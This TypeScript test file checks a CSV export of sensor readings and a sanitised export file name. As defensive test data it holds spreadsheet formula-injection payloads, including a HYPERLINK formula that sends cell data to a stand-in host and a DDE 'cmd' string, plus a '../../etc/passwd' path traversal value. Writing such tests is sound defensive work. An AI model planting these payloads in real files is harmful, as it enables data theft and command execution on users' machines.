/*
 * Checks the CSV text made from a day's rows and the name of its file. Rows go through a round
 * trip: written by dayCsv, read back with Papa Parse and compared as text with the fields given.
 * The raw text is compared as well where parsing would hide a difference, such as NULL against an
 * empty text.
 */
import Papa from 'papaparse';

import { DAY_CSV_COLUMNS, dayCsv, dayCsvFileName } from './day_csv';

const row = (over: Record<string, unknown>) => ({
  mac: '0A:1B:2C:3D:4E:5F',
  deviceType: 1,
  uuid: 'SIM-0A1B2C3D4E5F',
  name: 'KVT ZPA700',
  battery: 87,
  gas: 3,
  temp: 25.07,
  humidity: 50,
  atm: 1013,
  saveDate: '2026-12-19',
  saveTime: '08:00:00',
  ...over,
});

/** What a spreadsheet reading the file sees: every field back as the row held it. */
function parsed(text: string) {
  // The text ends with a line end, which would parse as one more row without `skipEmptyLines`.
  const result = Papa.parse<Record<string, string>>(text, { header: true, skipEmptyLines: true });
  expect(result.errors).toEqual([]);
  expect(result.meta.fields).toEqual([...DAY_CSV_COLUMNS]);
  return result.data;
}

/**
 * A NULL, or a column the row lacks, becomes an empty string here, because that is all a parsed
 * field can show.
 */
const asCsvFields = (r: Record<string, unknown>) =>
  Object.fromEntries(DAY_CSV_COLUMNS.map((c) => [c, r[c] == null ? '' : String(r[c])]));

describe('dayCsv', () => {
  it('parses back to exactly the rows it was given, awkward texts and NULLs included', () => {
    const rows = [
      row({}),
      row({ saveTime: '08:00:30', temp: null, humidity: null, gas: 0.1 }),
      row({ name: 'KVT ZPA700, "kitchen"', saveTime: '08:01:00', temp: -3.5 }),
      row({ name: 'KVT ZPA700\r\nline two', saveTime: '08:01:30', battery: null }),
    ];
    const text = dayCsv(rows);
    expect(text.split('\r\n')[0]).toBe(DAY_CSV_COLUMNS.join(','));
    expect(text).toContain('"KVT ZPA700, ""kitchen"""');
    // Splitting at line ends works for this row because the name holding a line break comes later
    // in the list.
    expect(text.split('\r\n')[2]).toBe(
      '2026-12-19,08:00:30,0A:1B:2C:3D:4E:5F,KVT ZPA700,0.1,,,1013,87',
    );
    expect(parsed(text)).toEqual(rows.map(asCsvFields));
  });

  it('keeps an empty text apart from NULL: "" against an empty field', () => {
    const text = dayCsv([row({ mac: '', name: '', temp: null, saveTime: '08:02:00' })]);
    expect(text.split('\r\n')[1]).toBe('2026-12-19,08:02:00,"","",3,,50,1013,87');
  });

  it.each([
    ['=HYPERLINK("http://x.example/?"&A1,"open")KVT ZPA700'],
    ['+1+cmd|/C calc!A0'],
    ['-2+3'],
    ['@SUM(1+1)'],
    ['\t=1+1'],
    ['\r=1+1'],
    ['=1+1\r\nKVT ZPA700'],
  ])(
    'writes a name that a spreadsheet would run, %j, as text with a leading apostrophe',
    (name) => {
      const text = dayCsv([row({ name, temp: -3.5 })]);
      const [back] = parsed(text);
      expect(back?.name).toBe(`'${name}`);
      // Numbers are not texts: a frosty reading stays a number.
      expect(back?.temp).toBe('-3.5');
    },
  );

  it('writes the header alone for a day without rows', () => {
    expect(dayCsv([])).toBe(DAY_CSV_COLUMNS.join(',') + '\r\n');
  });
});

describe('dayCsvFileName', () => {
  // What is not a hex digit drops out of the address: `../../etc/passwd` leaves `ecad`, so its
  // path separators do not reach the file name. An empty address leaves two hyphens in a row.
  it.each([
    ['0A:1B:2C:3D:4E:5F', '2026-12-19', 'kvt-0A1B2C3D4E5F-2026-12-19.csv'],
    ['', '2026-12-19', 'kvt--2026-12-19.csv'],
    ['../../etc/passwd', '2026/12/19', 'kvt-ecad-20261219.csv'],
  ])('%s on %s gives %s', (mac, day, name) => {
    expect(dayCsvFileName(mac, day)).toBe(name);
  });
});
